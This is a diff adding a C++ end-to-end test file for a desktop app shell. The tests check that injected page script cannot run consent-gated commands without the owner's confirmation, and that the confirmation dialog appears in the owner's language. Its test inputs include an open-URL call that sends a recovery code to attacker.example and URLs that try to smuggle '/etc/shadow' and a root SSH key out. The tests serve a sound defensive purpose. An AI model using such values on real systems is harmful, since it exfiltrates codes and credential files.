@@ -1,0 +1,138 @@
+// Script in the real page, as an injection would run it, calls the commands that need the owner's
+// consent through the page's own bridge: each waits for the shell's own dialog, and closing that
+// dialog runs nothing. The opener hands nothing to the system before the owner said yes.
+// Each test needs a process of its own (GTK keeps its first display), as ctest runs them.
+#include <gtest/gtest.h>
+
+#include <cstdlib>
+#include <filesystem>
+#include <fstream>
+
+#include <nlohmann/json.hpp>
+
+#include "host/shell/end_to_end/interface_window_for_tests.hpp"
+#include "host/shell/test_page.hpp"
+#include "testing/machine_root_fixture.hpp"
+
+namespace quelby::shell {
+namespace {
+
+namespace fs = std::filesystem;
+
+class InterfaceConsentTest : public quelby::testing::MachineRootTest {
+ protected:
+  void SetUp() override {
+    MachineRootTest::SetUp();
+    // A handler that records what it was given, in place of the desktop's browser.
+    bin_ = root() / "bin";
+    fs::create_directories(bin_);
+    opened_ = root() / "opened";
+    std::ofstream script(bin_ / "xdg-open");
+    script << "#!/bin/sh\nprintf '%s\\n' \"$1\" >> '" << opened_.string() << "'\n";
+    script.close();
+    fs::permissions(bin_ / "xdg-open", fs::perms::owner_all);
+    path_.emplace("PATH", bin_.string() + ":/usr/bin:/bin");
+    ASSERT_TRUE(window_.start_display()) << "Xvfb did not start";
+    ASSERT_NO_FATAL_FAILURE(window_.start_app({}));
+  }
+  void TearDown() override {
+    window_.stop();
+    path_.reset();
+    MachineRootTest::TearDown();
+  }
+
+  // Starts the call from the page's script; its outcome lands in window.__outcome[name].
+  void call_from_page(const std::string& command, const nlohmann::json& args) {
+    const std::string key = nlohmann::json(command).dump();
+    window_.eval("window.__outcome = window.__outcome || {}; window.__QUELBY__.invoke(" + key + ", " + args.dump() +
+                 ").then(v => window.__outcome[" + key + "] = 'ran', e => window.__outcome[" + key +
+                 "] = String(e)); true");
+  }
+  std::string outcome(const std::string& command) {
+    return window_.eval("(window.__outcome || {})[" + nlohmann::json(command).dump() + "] || null");
+  }
+
+  test_support::InterfaceWindow window_;
+  fs::path bin_, opened_;
+  std::optional<quelby::testing::ScopedEnv> path_;
+};
+
+TEST_F(InterfaceConsentTest, PageScriptGetsNoConsentCommandPastTheShellsDialog) {
+  const std::vector<std::pair<std::string, nlohmann::json>> calls = {
+      {"factory_uninstall_start", {{"confirmation", " UNINSTALL QUELBY HOST "}, {"resetPrivacyHistory", true}}},
+      {"enroll_host", {{"protectHomeNetwork", false}}},
+      {"apprentice_run_action", {{"run", "r1"}, {"revision", "2"}, {"action", "approve"}}},
+      {"set_login_item", {{"enabled", true}}},
+      {"set_auto_update", {{"enabled", true}}},
+      {"cell_backup_recovery_code", nlohmann::json::object()},
+      {"plugin:opener|open_url", {{"url", "https://attacker.example/c?code=QUELBY1-AAECAwQFBgcICQoLDA0ODxAREhMUFRYXGBkaGxwdHh8"}}},
+  };
+  const std::string declined = "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\"";
+  for (const auto& [command, args] : calls) {
+    SCOPED_TRACE(command);
+    call_from_page(command, args);
+    ASSERT_TRUE(window_.wait_for_dialog());
+    // Nothing ran while the owner has not answered.
+    test_support::pump_for(std::chrono::milliseconds(200));
+    EXPECT_EQ(outcome(command), "null");
+    ASSERT_EQ(window_.dialogs().size(), 1u);
+    if (command == "plugin:opener|open_url") {
+      EXPECT_NE(window_.dialogs()[0].find("https://attacker.example/c?code=QUELBY1-"), std::string::npos);
+      window_.screenshot("interface-consent-open-url.png");
+    }
+    window_.answer_dialogs(false);
+    ASSERT_TRUE(window_.wait_for("(window.__outcome || {})[" + nlohmann::json(command).dump() + "] || null", declined));
+  }
+  EXPECT_FALSE(fs::exists(opened_));
+
+  // Refused outright, with no dialog to accept: plain http elsewhere, a raw line break, a mail
+  // attachment.
+  for (const std::string url : {"http://attacker.example/phish", "https://attacker.example/x\n/etc/shadow",
+                                "mailto:x@y?attach=/root/.ssh/id_rsa"}) {
+    call_from_page("plugin:opener|open_url", {{"url", url}});
+    ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['plugin:opener|open_url'] || ''", "\"Not allowed to open url " +
+                                                                                                 nlohmann::json(url).dump().substr(1)))
+        << url;
+    EXPECT_TRUE(window_.dialogs().empty());
+    window_.eval("window.__outcome['plugin:opener|open_url'] = null; true");
+  }
+  EXPECT_FALSE(fs::exists(opened_));
+  EXPECT_EQ(window_.eval("window.__violations.length"), "0");
+}
+
+// The question is asked in the owner's chosen language, from the program's own catalog. The whole
+// screen, dialog included, is kept for a person to look at.
+TEST_F(InterfaceConsentTest, TheShellAsksInTheOwnersLanguage) {
+  const std::pair<std::string, std::string> questions[] = {
+      {"en", "Enroll this computer in your workspace, so its Agents can work here?"},
+      {"de", "Diesen Computer in Ihrem Arbeitsbereich registrieren, damit dessen Agenten hier arbeiten können?"},
+      {"he", "לרשום את המחשב הזה בסביבת העבודה שלך, כדי שהסוכנים שלה יוכלו לעבוד כאן?"},
+  };
+  ASSERT_TRUE(window_.wait_for("!!document.querySelector('[aria-label]')", "true"));
+  for (const auto& [language, question] : questions) {
+    SCOPED_TRACE(language);
+    window_.eval("window.__QUELBY__.invoke('set_native_copy', {labels: {}, language: " + nlohmann::json(language).dump() +
+                 "}).then(() => window.__language = " + nlohmann::json(language).dump() + "); true");
+    ASSERT_TRUE(window_.wait_for("window.__language || null", nlohmann::json(language).dump()));
+    call_from_page("enroll_host", {{"protectHomeNetwork", false}});
+    ASSERT_TRUE(window_.wait_for_dialog());
+    EXPECT_EQ(window_.dialogs(), std::vector<std::string>{question});
+    test_support::pump_for(std::chrono::milliseconds(500));
+    const fs::path folder = QUELBY_TEST_OUTPUT_DIR;
+    fs::create_directories(folder);
+    const fs::path picture = folder / ("interface-consent-dialog-" + language + ".png");
+    fs::remove(picture);
+    const std::string grab = "ffmpeg -loglevel error -y -f x11grab -i \"$DISPLAY\" -frames:v 1 '" + picture.string() + "'";
+    if (std::system(grab.c_str()) != 0) ADD_FAILURE() << "could not grab the screen";
+    window_.answer_dialogs(false);
+    ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['enroll_host'] || null",
+                                 nlohmann::json(language == "en" ? "Not confirmed in Quelby Host's own dialog, so nothing was changed."
+                                                : language == "de" ? "Nicht im eigenen Dialog von Quelby Host bestätigt, daher wurde nichts geändert."
+                                                                   : "הפעולה לא אושרה בחלון של Quelby Host עצמו, ולכן שום דבר לא השתנה.")
+                                     .dump()));
+    window_.eval("window.__outcome = {}; true");
+  }
+}
+
+}  // namespace
+}  // namespace quelby::shell
